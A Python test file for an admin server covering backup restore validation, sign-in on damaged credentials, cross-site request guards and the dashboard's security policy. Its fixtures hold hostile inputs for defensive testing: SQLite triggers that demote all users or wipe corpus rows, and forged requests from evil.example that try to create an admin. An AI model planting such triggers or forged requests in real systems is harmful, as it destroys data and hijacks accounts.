LAST_ID = (1 << 63) - 1  # the largest id SQLite can give
NO_SIGN_IN = "no administrator can sign in (no well-formed password hash and salt, no live key)"
UNUSABLE_STORES = {  # member: (file, its image made in a folder, the reason)
    "audit-check": ("enterprise.db", lambda t: enterprise_image(t, ("    ip TEXT\n", "    ip TEXT, CHECK (0)\n")),
                    "a table the store defines otherwise (audit_log)"),
    "audit-json-index": ("enterprise.db",
                         lambda t: enterprise_image(t, after="CREATE INDEX idx_detail ON audit_log(json(detail));"),
                         "an index the store does not make (idx_detail)"),
    "users-check": ("enterprise.db", lambda t: enterprise_image(t, ("    last_login TEXT\n",
                                                                   "    last_login TEXT CHECK (username = 'admin')\n")),
                    "a table the store defines otherwise (users)"),
    "keys-check": ("enterprise.db", lambda t: enterprise_image(t, ("revoked INTEGER DEFAULT 0",
                                                                  "revoked INTEGER DEFAULT 0 CHECK (revoked = 0)")),
                   "a table the store defines otherwise (api_keys)"),
    "role-nocase": ("enterprise.db", lambda t: store_file(t, NOCASE_ADMIN), "a table the store defines otherwise (users)"),
    "trigger": ("enterprise.db", lambda t: enterprise_image(t, after="CREATE TRIGGER demote AFTER INSERT ON audit_log "
                                                                     "BEGIN UPDATE users SET role = 'viewer'; END;"),
                "a trigger the store does not make (demote)"),
    "view": ("enterprise.db", lambda t: enterprise_image(t, after="CREATE VIEW everyone AS SELECT username FROM users;"),
             "a view the store does not make (everyone)"),
    "no-users": ("enterprise.db", lambda t: store_without_users(t), "its users hold no administrator"),
    "no-users-table": ("enterprise.db", foreign_file, "its users hold no administrator"),
    "corpus-trigger": ("corpus.db", lambda t: corpus_image(t, after="CREATE TRIGGER wipe AFTER INSERT ON chunks BEGIN "
                                                                    "DELETE FROM chunks WHERE source_name <> "
                                                                    "NEW.source_name; END;"),
                       "a trigger the store does not make (wipe)"),
    "chunks-check": ("corpus.db", lambda t: corpus_image(t, before=CHUNKS_WITH_A_CHECK),
                     "a table the store defines otherwise (chunks)"),
    "chunks-index": ("corpus.db", lambda t: corpus_image(t, after="CREATE UNIQUE INDEX one_row ON chunks(source_name);"),
                     "an index the store does not make (one_row)"),
    "corpus-view": ("corpus.db", lambda t: corpus_image(t, after="CREATE VIEW everything AS SELECT * FROM chunks;"),
                    "a view the store does not make (everything)"),
    "store-utf16": ("enterprise.db", lambda t: enterprise_image(t, encoding="UTF-16le"),
                    "text encoding UTF-16le, not UTF-8"),
    "corpus-utf16": ("corpus.db", lambda t: corpus_in(t, "UTF-16be"), "text encoding UTF-16be, not UTF-8"),
    "audit-counter-at-its-end": ("enterprise.db", lambda t: enterprise_image(t, after=(
        f"DELETE FROM sqlite_sequence; INSERT INTO sqlite_sequence VALUES ('audit_log', {LAST_ID});")),
        "the ids of audit_log are near their end"),
    "audit-counter-as-text": ("enterprise.db", lambda t: enterprise_image(t, after=(
        f"DELETE FROM sqlite_sequence; INSERT INTO sqlite_sequence VALUES ('audit_log', '{LAST_ID - 5}');")),
        "the ids of audit_log are near their end"),
    "audit-row-at-the-end": ("enterprise.db", lambda t: enterprise_image(t, after=(
        f"INSERT INTO audit_log (id, timestamp, action) VALUES ({LAST_ID}, 't', 'a');"
        "UPDATE sqlite_sequence SET seq = 1;")), "the ids of audit_log are near their end"),
    "admin-not-hex": ("enterprise.db", lambda t: enterprise_image(t, after=(
        "UPDATE users SET password_hash = 'not hex', salt = 'not hex'; UPDATE api_keys SET revoked = 1;")),
        NO_SIGN_IN),
    "admin-hash-upper-case": ("enterprise.db", lambda t: enterprise_image(t, after=(
        "UPDATE users SET password_hash = upper(password_hash); DELETE FROM api_keys;")), NO_SIGN_IN),
    "admin-short-salt-bad-digest": ("enterprise.db", lambda t: enterprise_image(t, after=(
        "UPDATE users SET salt = substr(salt, 3); UPDATE api_keys SET key_hash = upper(key_hash);")), NO_SIGN_IN),
    "admin-digest-as-blob": ("enterprise.db", lambda t: enterprise_image(t, after=(
        "UPDATE users SET salt = 'zz'; UPDATE api_keys SET key_hash = CAST(key_hash AS BLOB);")), NO_SIGN_IN),
}


@pytest.mark.parametrize("member,make,reason", UNUSABLE_STORES.values(), ids=UNUSABLE_STORES.keys())
def test_restore_of_a_store_that_could_not_run_is_400(admin, tmp_path, member, make, reason):
    """A staged database the store could not run on is refused, naming why, with nothing written:
    objects on the store's tables that are not the store's own (a CHECK, an index, a trigger, a
    view), text that is not UTF-8, ids of the audit log near their end, users without an
    administrator or with none who could sign in. The store works on, its audit log too."""
    data_dir = Path(admin.store._data_dir)
    make_corpus(data_dir)
    archive = zip_of({member: make(tmp_path)})
    manifest = (data_dir / "sources.json").read_bytes()
    chunks = sqlite3.connect(data_dir / "corpus.db").execute("SELECT * FROM chunks ORDER BY doc_id").fetchall()
    users = peek(data_dir, "SELECT user_id, username, role FROM users")
    r = admin.call("POST", "/admin/restore", content=archive, headers={"Content-Type": "application/zip"})
    assert (r.status_code, r.json()) == (400, {"detail": f"Backup archive refused: {reason}: {member}"})
    for _ in range(2):  # the request after the first, whose audit row a trigger would have turned on us
        assert admin.call("GET", "/admin/users").status_code == 200
    assert peek(data_dir, "SELECT user_id, username, role FROM users") == users
    assert (data_dir / "sources.json").read_bytes() == manifest
    assert sqlite3.connect(data_dir / "corpus.db").execute("SELECT * FROM chunks ORDER BY doc_id").fetchall() == chunks
    assert not (data_dir / ".reconcile-sources").exists()
    admin.call("POST", "/admin/login", key=False, json={"username": "admin", "password": "wrong"})
    assert peek(data_dir, "SELECT detail FROM audit_log ORDER BY id DESC LIMIT 1") == [("sign-in failed",)]


USABLE_STORES = {  # their store changed by a script: (script, signs in by password, by key)
    "password-alone": ("UPDATE api_keys SET revoked = 1;", True, False),
    "key-alone": ("UPDATE users SET password_hash = 'not hex', salt = 'not hex';", False, True),
    "ids-with-room": (f"INSERT INTO sqlite_sequence VALUES ('audit_log', {(1 << 62) - 2});", True, True),
}


@pytest.mark.parametrize("script,by_password,by_key", USABLE_STORES.values(), ids=USABLE_STORES.keys())
def test_restore_of_a_store_an_administrator_can_sign_in_to(admin, tmp_path, script, by_password, by_key):
    """One administrator who can sign in, by password or by key, and room for the audit log's ids are
    enough: the store restores, and its administrator signs in the way the file allows."""
    (tmp_path / "theirs").mkdir()
    theirs = enterprise.EnterpriseDB(tmp_path / "theirs")
    key = theirs.bootstrap("their password")["api_key"]
    con = sqlite3.connect(tmp_path / "theirs" / "enterprise.db")
    con.executescript(script)
    con.close()
    image = zipfile.ZipFile(io.BytesIO(theirs.create_backup())).read("enterprise.db")
    r = admin.call("POST", "/admin/restore", content=zip_of({"enterprise.db": image}))
    assert (r.status_code, r.json()) == (200, {"restored": ["enterprise.db"]})
    signed_in = admin.call("POST", "/admin/login", key=False, json={"username": "admin", "password": "their password"})
    assert signed_in.status_code == (200 if by_password else 401)
    admin.client.cookies.clear()  # each way of signing in on its own
    assert admin.call("GET", "/admin/users", key=key).status_code == (200 if by_key else 401)
    assert admin.call("GET", "/admin/users").status_code == 401  # our own key went with our store
    data_dir = Path(admin.store._data_dir)
    assert peek(data_dir, "SELECT action FROM audit_log ORDER BY id DESC LIMIT 1") == [("GET /admin/users",)]


def test_a_sign_in_against_a_password_that_cannot_be_checked_is_401_and_audited(admin, capsys):
    """A stored salt that is not hexadecimal (a damaged row) fails the sign-in as a wrong password
    does: 401, counted and audited, the operator told on standard error; never a 500."""
    data_dir = Path(admin.store._data_dir)
    con = sqlite3.connect(data_dir / "enterprise.db")
    con.execute("UPDATE users SET password_hash = 'not hex', salt = 'not hex' WHERE username = 'admin'")
    con.commit()
    con.close()
    r = admin.call("POST", "/admin/login", key=False, json={"username": "admin", "password": PASSWORD})
    assert (r.status_code, r.json()) == (401, {"detail": "Invalid credentials"})
    assert "set-cookie" not in r.headers
    assert peek(data_dir, "SELECT action, username, detail FROM audit_log ORDER BY id DESC LIMIT 1") == [
        ("POST /admin/login", "admin", "sign-in failed")]
    assert "a sign-in met a user whose stored password cannot be checked" in capsys.readouterr().err
    assert admin.call("GET", "/admin/users").status_code == 200  # the key still serves


RESTORED_CORPUS_FILES = {  # members restored from another installation: the entries after a restart
    "corpus-alone": (["corpus.db"], {"theirs": ("directory", "/t", 3, 2)}),
    "manifest-alone": (["sources.json"], {"mine": ("file", "/m", 2, 1)}),
    "both": (["corpus.db", "sources.json"], {"theirs": ("directory", "/t", 3, 2)}),
}


@pytest.mark.parametrize("restored,entries", RESTORED_CORPUS_FILES.values(), ids=RESTORED_CORPUS_FILES.keys())
def test_the_next_open_after_a_restore_brings_entries_and_rows_into_agreement(admin, tmp_path, capsys, restored,
                                                                               entries):
    data_dir = Path(admin.store._data_dir)
    ck.CorpusKeeper(data_dir).add_chunks("mine", "file", "/m", records("mine", 2))  # the running store
    theirs = records("theirs", 3, "/t/a.txt")
    theirs[2]["source_file"] = "/t/b.txt"
    other_dir = tmp_path / "other"
    ck.CorpusKeeper(other_dir).add_chunks("theirs", "directory", "/t", theirs)
    wait_for_background()
    backup = zipfile.ZipFile(io.BytesIO(enterprise.EnterpriseDB(other_dir).create_backup()))
    r = admin.call("POST", "/admin/restore", content=zip_of({n: backup.read(n) for n in restored}),
                   headers={"Content-Type": "application/zip"})
    assert (r.status_code, r.json()) == (200, {"restored": restored})

    reopened = ck.CorpusKeeper(data_dir)  # the host restarted
    wait_for_background()
    assert {n: (e["type"], e["path"], e["chunks"], e["files"]) for n, e in reopened.sources.items()} == entries
    assert json.loads((data_dir / "sources.json").read_text()) == reopened.sources
    for name in entries:
        assert reopened.remove_source(name)["chunks_removed"] == entries[name][2]
    assert reopened.total_chunks == 0
    capsys.readouterr()
    ck.CorpusKeeper(data_dir)  # reconciled once: the next opening has nothing to say
    wait_for_background()
    assert "Warning" not in capsys.readouterr().out


# ---- cross-site requests ----


@pytest.mark.parametrize("name,headers,status", CROSS_SITE, ids=[c[0] for c in CROSS_SITE])
def test_cookie_writes_need_the_same_origin(admin, name, headers, status):
    token = admin.login()
    if headers == "own":
        headers = {"Origin": admin.server.url}
    r = admin.call("POST", "/admin/users", key=False, cookie=token, headers=headers,
                   json={"username": "mallory", "password": "pw", "role": "admin"})
    assert r.status_code == status
    made = [u["username"] for u in admin.store.list_users()]
    if status == 403:
        assert r.json() == {"error": "Cross-site request refused"} and "mallory" not in made
    else:
        assert "mallory" in made


@pytest.mark.parametrize("method,path", [("POST", "/admin/backup"), ("POST", "/admin/restore"),
                                         ("POST", "/admin/logout"), ("DELETE", "/admin/users/x"),
                                         ("PATCH", "/admin/users/x"), ("POST", "/admin/api-keys"),
                                         ("POST", "/admin/orgs")])
def test_every_cookie_write_is_guarded(admin, method, path):
    token = admin.login()
    r = admin.call(method, path, key=False, cookie=token, origin="http://evil.example", json={})
    assert (r.status_code, r.json()) == (403, {"error": "Cross-site request refused"})
    assert token in enterprise._sessions


def test_key_callers_and_reads_are_not_judged_by_origin(admin):
    token = admin.login()
    assert admin.call("GET", "/admin/users", key=False, cookie=token, origin="http://evil.example").status_code == 200
    r = admin.call("POST", "/admin/orgs", origin="http://evil.example", json={"org_id": "k"})
    assert r.status_code == 200


# ---- the page ----

def test_dashboard_page_and_its_policy(admin):
    r = admin.call("GET", "/admin")
    assert r.status_code == 200 and r.headers["content-type"] == "text/html; charset=utf-8"
    assert r.text == enterprise._admin_html()
    policy = r.headers["content-security-policy"]
    (script,) = re.findall(r"<script>(.*?)</script>", r.text, re.S)
    (style,) = re.findall(r"<style>(.*?)</style>", r.text, re.S)

    def digest(text):
        return "'sha256-" + base64.b64encode(hashlib.sha256(text.encode()).digest()).decode() + "'"

    assert f"script-src {digest(script)};" in policy and f"style-src {digest(style)};" in policy
    assert policy.startswith("default-src 'none';") and "unsafe" not in policy
    for text in ("<title>VESK Admin</title>", '<html lang="en">', 'charset="utf-8"', "width=device-width"):
        assert text in r.text
    # The System tab's four panels; the third is filled from the recent queries' route.
    system = r.text[r.text.index('id="tab-system"'):r.text.index('id="tab-perf"')]
    assert re.findall(r"<h2>(.*?)</h2>", system) == ["Server Status", "LLM Configuration", "Recent Queries",
                                                     "Release Notes"]
    assert '<div id="recent" class="muted">Loading...</div>' in system
    assert 'api("GET", "/admin/recent-queries")' in script and "No queries remembered yet." in script


def test_recent_queries_are_those_the_corpus_store_remembers(admin, tmp_path):
    data_dir = Path(admin.store._data_dir)
    assert admin.call("GET", "/admin/recent-queries").json() == {"queries": []}
    assert not (data_dir / "corpus.db").exists()  # asking made no corpus store
    keeper = ck.CorpusKeeper(data_dir)
    wait_for_background()
    assert admin.call("GET", "/admin/recent-queries").json() == {"queries": []}
    for i in range(12):
        keeper.remember(f"query {i}", [f"d:{i}"], "high")
    keeper.remember("query 3", ["d:3"], "high")  # asked again: the newest, twice
    queries = admin.call("GET", "/admin/recent-queries").json()["queries"]
    assert [(q["query"], q["hits"]) for q in queries] == [("query 3", 2)] + [(f"query {i}", 1)
                                                                            for i in (11, 10, 9, 8, 7, 6, 5, 4, 2)]
    assert all(q["last_used"] for q in queries)
    viewer = admin.store.create_api_key(admin.store.create_user("vic", "pw", "viewer", "default")["user_id"], "v")
    assert admin.call("GET", "/admin/recent-queries", key=viewer["api_key"]).status_code == 403
    assert admin.call("GET", "/admin/recent-queries", key=False).status_code == 401


@pytest.mark.parametrize("method,path,audited", [
    ("GET", "/favicon.ico", False), ("HEAD", "/favicon.ico", False),
    ("GET", "/favicon.ico/", False), ("POST", "/favicon.ico", True),
    ("GET", "/search", True), ("GET", "/admin", True), ("GET", "/favicon.png", True),
], ids=["favicon", "favicon-head", "favicon-slash", "favicon-post", "search", "admin", "other-icon"])
def test_a_browsers_icon_request_before_sign_in_is_not_audited(admin, method, path, audited):
    data_dir = Path(admin.store._data_dir)
    before = peek(data_dir, "SELECT COUNT(*) FROM audit_log WHERE detail = 'unauthorized'")[0][0]
    r = admin.call(method, path, key=False)
    assert r.status_code == 401
    after = peek(data_dir, "SELECT action FROM audit_log WHERE detail = 'unauthorized' ORDER BY id")
    assert len(after) == before + audited
    if audited:
        assert after[-1] == (f"{method} {path}",)


def test_page_needs_an_admin(admin):
    assert admin.call("GET", "/admin", key=False).status_code == 401
